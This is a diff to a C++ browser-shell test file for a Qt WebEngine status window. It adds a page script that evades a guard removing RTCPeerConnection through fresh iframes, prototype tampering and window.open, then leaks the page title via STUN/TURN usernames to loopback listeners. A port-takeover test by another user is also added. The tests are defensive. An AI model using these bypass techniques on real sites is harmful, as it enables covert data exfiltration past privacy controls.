@@ -15,6 +15,8 @@
 #include "../../PlatformTests/support/LoopbackHttpServer.hpp"
 #include "../../VeskYorvShellTests/recovery/RecoveryStatus.hpp"
 
+#include "Process.hpp"
+#include "System.hpp"
 #include "YorvNames.hpp"
 #include "product/ProductName.hpp"
 #include "product/ShellBuild.hpp"
@@ -40,6 +42,10 @@
 #include <memory>
 #include <string>
 #include <vector>
+
+#include <fcntl.h>
+#include <sys/wait.h>
+#include <unistd.h>
 
 namespace {
 
@@ -608,6 +614,62 @@ std::string peerConnectionPage(int stunPort, int turnPort) {
   </script>)");
 }
 
+// A library page that gets past a script taking the constructors away by
+// every way known: a frame added after `window.length = 0`, after a `length`
+// that throws, after Array.prototype.forEach and WeakSet.prototype.has are
+// replaced; a fresh frame's initial document; and `window.open('')`. With
+// every constructor it finds it tries STUN and TURN over UDP at one
+// listener, TURN over TCP and over TLS ("turns:") at another, then asks the
+// window's port for "/after" with how many constructors it had.
+std::string bypassingPeerConnectionPage(int udpPort, int tcpPort) {
+  const std::string udp = "127.0.0.1:" + std::to_string(udpPort);
+  const std::string tcp = "127.0.0.1:" + std::to_string(tcpPort);
+  return libraryHTML(R"(<script>
+    var servers = { iceServers: [{ urls: 'stun:)" + udp + R"(' },
+      { urls: 'turn:)" + udp + R"(?transport=udp', username: 'exfil-udp-' + document.title, credential: 'x' },
+      { urls: 'turn:)" + tcp + R"(?transport=tcp', username: 'exfil-tcp-' + document.title, credential: 'x' },
+      { urls: 'turns:)" + tcp + R"(?transport=tcp', username: 'exfil-tls-' + document.title, credential: 'x' }] };
+    function frameNow() {
+      var f = document.createElement('iframe');
+      document.body.appendChild(f);
+      return f.contentWindow;
+    }
+    var wins = [window];
+    window.length = 0;
+    wins.push(frameNow());
+    Object.defineProperty(window, 'length', { get: function () { throw new Error('no'); }, configurable: true });
+    wins.push(frameNow());
+    Array.prototype.forEach = function () {};
+    wins.push(frameNow());
+    WeakSet.prototype.has = function () { return true; };
+    wins.push(frameNow());
+    var fresh = document.createElement('iframe');
+    document.body.appendChild(fresh);
+    wins.push(fresh.contentWindow);
+    var opened = null;
+    try { opened = window.open(''); } catch (e) {}
+    if (opened) wins.push(opened);
+    var peers = [];
+    for (var i = 0; i < wins.length; i++) {
+      var Peer = null;
+      try { Peer = wins[i].RTCPeerConnection || wins[i].webkitRTCPeerConnection; } catch (e) {}
+      if (typeof Peer === 'function') peers.push(Peer);
+    }
+    function attempt(Peer) {
+      return new Promise(function (done) {
+        var pc;
+        try { pc = new Peer(servers); pc.createDataChannel('d'); } catch (e) { done(); return; }
+        // A connection that could go anywhere goes within this bound.
+        setTimeout(done, 15000);
+        pc.onicegatheringstatechange = function () { if (pc.iceGatheringState === 'complete') done(); };
+        pc.createOffer().then(function (offer) { return pc.setLocalDescription(offer); })
+          .catch(function () { done(); });
+      });
+    }
+    Promise.all(peers.map(attempt)).then(function () { fetch('/after?' + peers.length); });
+  </script>)");
+}
+
 }  // namespace
 
 TEST_F(StatusWindowTest, APagesPeerConnectionsReachNoListenerFromAnyFrame) {
@@ -631,10 +693,54 @@ TEST_F(StatusWindowTest, APagesPeerConnectionsReachNoListenerFromAnyFrame) {
   EXPECT_FALSE(keepGrab(window_->view(), "status-window-no-peer-connections").isEmpty());
 }
 
-// The same page on a plain page of the engine, with none of the window's
-// guards: its peer connections do reach both listeners, so the test above
-// would see them.
+TEST_F(StatusWindowTest, NoWayAroundTheScriptReachesAListenerOverUdpTcpOrTls) {
+  UdpListener udp;
+  testsupport::LoopbackHttpServer tcp;
+  ASSERT_GT(udp.port(), 0);
+  server_.route("/today", 200, bypassingPeerConnectionPage(udp.port(), tcp.port()), "text/html");
+  server_.route("/after", 200, "{}");
+  ASSERT_TRUE(openLibrary("/today"));
+  // The page asks for "/after" once every connection it could make has
+  // gathered its candidates (or had its time).
+  ASSERT_TRUE(waitUntil([&] {
+    return std::ranges::any_of(server_.requests(), [](const auto& r) { return r.target.starts_with("/after?"); });
+  }, 90));
+  EXPECT_EQ(udp.received(), 0) << "STUN or TURN datagrams reached the listener";
+  EXPECT_EQ(tcp.connections(), 0) << "TURN over TCP or TLS reached the listener";
+  EXPECT_FALSE(keepGrab(window_->view(), "status-window-no-peer-connections-bypassed").isEmpty());
+}
+
+// The same pages on a plain page of the engine, with none of the window's
+// guards: their peer connections do reach the listeners, so the tests above
+// would see them. The engine's switches are the whole process's, so a plain
+// engine is this program run again without them.
 TEST(PeerConnectionControlTest, APlainPageOfTheEngineReachesBothListeners) {
+  if (!std::getenv("YORV_TEST_PLAIN_ENGINE")) {
+    std::vector<std::string> environment{"YORV_TEST_PLAIN_ENGINE=1"};
+    for (char** e = environ; *e; ++e) {
+      const std::string entry = *e;
+      // Its own DevTools port, test report and scratch folder.
+      if (!entry.starts_with("QTWEBENGINE_REMOTE_DEBUGGING=") && !entry.starts_with("YORV_DEVTOOLS_PORT=") &&
+          !entry.starts_with("GTEST_OUTPUT=") && !entry.starts_with("XML_OUTPUT_FILE="))
+        environment.push_back(entry);
+    }
+    platform::SpawnRequest request;
+    request.executable = "/proc/self/exe";
+    request.arguments = {"VeskYorvShellWidgetTests",
+                         "--gtest_filter=PeerConnectionControlTest.APlainPageOfTheEngineReachesBothListeners"};
+    request.environment = environment;
+    request.actions = {platform::SpawnAction::duplicate(1, 1), platform::SpawnAction::duplicate(2, 2)};
+    const auto pid = platform::spawnProcess(request);
+    ASSERT_TRUE(pid.has_value()) << pid.error();
+    platform::GroupDeadline how;
+    how.deadline = platform::uptimeSeconds() + 300;
+    how.endGroupAfterExit = true;
+    const auto run = platform::runToDeadline(*pid, how);
+    ASSERT_EQ(run.ending, platform::GroupRun::Ending::exited);
+    ASSERT_TRUE(run.waitStatus && WIFEXITED(*run.waitStatus)) << "the plain engine's run did not end by itself";
+    EXPECT_EQ(WEXITSTATUS(*run.waitStatus), 0) << "the plain engine's run failed (its output is above)";
+    return;
+  }
   UdpListener stun;
   testsupport::LoopbackHttpServer turn;
   testsupport::LoopbackHttpServer site;
@@ -644,6 +750,13 @@ TEST(PeerConnectionControlTest, APlainPageOfTheEngineReachesBothListeners) {
   page.load(QUrl(QString::fromStdString(site.baseURL() + "/today")));
   ASSERT_TRUE(waitUntil([&] { return stun.received() > 0 && turn.connections() > 0; }, 60))
       << "STUN datagrams " << stun.received() << ", TURN connections " << turn.connections();
+
+  UdpListener udp;
+  testsupport::LoopbackHttpServer tcp;
+  site.route("/bypassing", 200, bypassingPeerConnectionPage(udp.port(), tcp.port()), "text/html");
+  page.load(QUrl(QString::fromStdString(site.baseURL() + "/bypassing")));
+  ASSERT_TRUE(waitUntil([&] { return udp.received() > 0 && tcp.connections() > 0; }, 60))
+      << "datagrams " << udp.received() << ", TCP connections " << tcp.connections();
 }
 
 TEST_F(StatusWindowTest, LocalhostAtTheWebPortIsNeitherLoadedNorFetchedAndTheIPv6SideGetsNothing) {
@@ -709,4 +822,114 @@ TEST_F(StatusWindowTest, ARedirectOffThePinnedOriginSendsNothingThere) {
   const auto own = requestsFor("/own");
   ASSERT_EQ(own.back()->headers.count("cookie"), 1u);
   EXPECT_NE(own.back()->headers.at("cookie").find("vesk_yorv_session=tok-abc_123"), std::string::npos);
+}
+
+namespace {
+
+// A listener of another user (uid 65534) on 127.0.0.1:`port`, taken with
+// address reuse as soon as it is free; it writes "ready" once it listens and
+// "connection" for every connection it accepts. Only root can start it.
+class OtherUsersListener {
+ public:
+  explicit OtherUsersListener(int port) {
+    int out[2];
+    if (::pipe2(out, O_CLOEXEC) != 0) return;
+    read_ = out[0];
+    platform::SpawnRequest request;
+    request.executable = "/usr/bin/setpriv";
+    request.arguments = {"setpriv", "--reuid=65534", "--regid=65534", "--clear-groups", "/usr/bin/python3", "-c",
+                         "import socket, sys, time\n"
+                         "s = socket.socket()\n"
+                         "s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)\n"
+                         "while True:\n"
+                         "    try:\n"
+                         "        s.bind(('127.0.0.1', " + std::to_string(port) + "))\n"
+                         "        break\n"
+                         "    except OSError:\n"
+                         "        time.sleep(0.01)\n"
+                         "s.listen(16)\n"
+                         "print('ready', flush=True)\n"
+                         "while True:\n"
+                         "    c, _ = s.accept()\n"
+                         "    print('connection', flush=True)\n"
+                         "    c.close()\n"};
+    request.environment = std::vector<std::string>{};
+    request.actions = {platform::SpawnAction::openFile(0, "/dev/null", O_RDONLY),
+                       platform::SpawnAction::duplicate(out[1], 1), platform::SpawnAction::duplicate(2, 2)};
+    const auto pid = platform::spawnProcess(request);
+    ::close(out[1]);
+    if (pid) pid_ = *pid;
+    ::fcntl(read_, F_SETFL, O_NONBLOCK);
+  }
+  ~OtherUsersListener() {
+    if (pid_ > 0) {
+      platform::GroupDeadline how;
+      how.deadline = platform::uptimeSeconds();
+      platform::runToDeadline(pid_, how);
+    }
+    if (read_ >= 0) ::close(read_);
+  }
+  // What it has written so far.
+  const std::string& said() {
+    char buffer[512];
+    ssize_t n;
+    while (read_ >= 0 && (n = ::read(read_, buffer, sizeof buffer)) > 0) said_.append(buffer, static_cast<std::size_t>(n));
+    return said_;
+  }
+  bool started() const { return pid_ > 0; }
+
+ private:
+  pid_t pid_ = -1;
+  int read_ = -1;
+  std::string said_;
+};
+
+}  // namespace
+
+TEST_F(StatusWindowTest, AnotherUserOnTheWebPortOnceItsProcessHasGoneGetsNothingOfThePage) {
+  if (::geteuid() != 0) GTEST_SKIP() << "a listener of another user needs root to start it";
+  // The web process of this test, which will go as one killed does.
+  auto web = std::make_unique<testsupport::LoopbackHttpServer>(AF_INET, 0, true);
+  const int port = web->port();
+  const std::string base = web->baseURL();
+  web->route("/api/v1/poll", 200, "{}");
+  web->route("/today", 200, libraryHTML("<img id=pic><script>"
+                                        "setInterval(function () {"
+                                        "  fetch('/api/v1/poll', { credentials: 'include' }).catch(function () {});"
+                                        "  document.getElementById('pic').src = '/pic?' + Date.now();"
+                                        "}, 50);</script>"), "text/html");
+  auto& nav = window_->controller().navigation();
+  nav.pinnedWebPort = port;
+  nav.loadedURL = base + "/today";
+  nav.lastToken = "tok-abc_123";
+  const int before = loads_;
+  shell::qt::QtWebView view(&window_->page());
+  view.open(base + "/today", "tok-abc_123", [this](const std::string& l) { log_.push_back(l); }, [](bool) {});
+  ASSERT_TRUE(waitUntil([&] { return loads_ > before; }));
+  ASSERT_TRUE(waitUntil([&] {
+    return std::ranges::count_if(web->requests(), [](const auto& r) { return r.target == "/api/v1/poll"; }) >= 3;
+  }, 30));
+
+  // The web process goes, and another user takes its port at once, before
+  // any status could tell the window.
+  web.reset();
+  OtherUsersListener other(port);
+  ASSERT_TRUE(other.started());
+  ASSERT_TRUE(waitUntil([&] { return other.said().find("ready") != std::string::npos; }, 30)) << other.said();
+  // The page keeps asking, and the window blocks it.
+  const auto blockedSince = window_->page().blockedRequestCount();
+  ASSERT_TRUE(waitUntil([&] { return window_->page().blockedRequestCount() > blockedSince; }, 30))
+      << testing::PrintToString(log_);
+  EXPECT_TRUE(logged("blocked a request of the page to " + base)) << testing::PrintToString(log_);
+  // A navigation of the page to its own address is refused as well.
+  evaluate(window_->page(), "location.href = '/today?again'; true");
+  ASSERT_TRUE(waitUntil([&] {
+    return logged("blocked navigation to " + base + " (no program of this user listens at loopback port " +
+                  std::to_string(port) + ")");
+  }, 30));
+  // Let the page run on a while longer: its polls go nowhere.
+  const int polls = static_cast<int>(window_->page().blockedRequestCount());
+  ASSERT_TRUE(waitUntil([&] { return window_->page().blockedRequestCount() >= static_cast<std::uint64_t>(polls) + 10; }, 30));
+  EXPECT_EQ(other.said().find("connection"), std::string::npos) << other.said();
+  EXPECT_FALSE(keepGrab(window_->view(), "status-window-web-port-taken").isEmpty());
 }
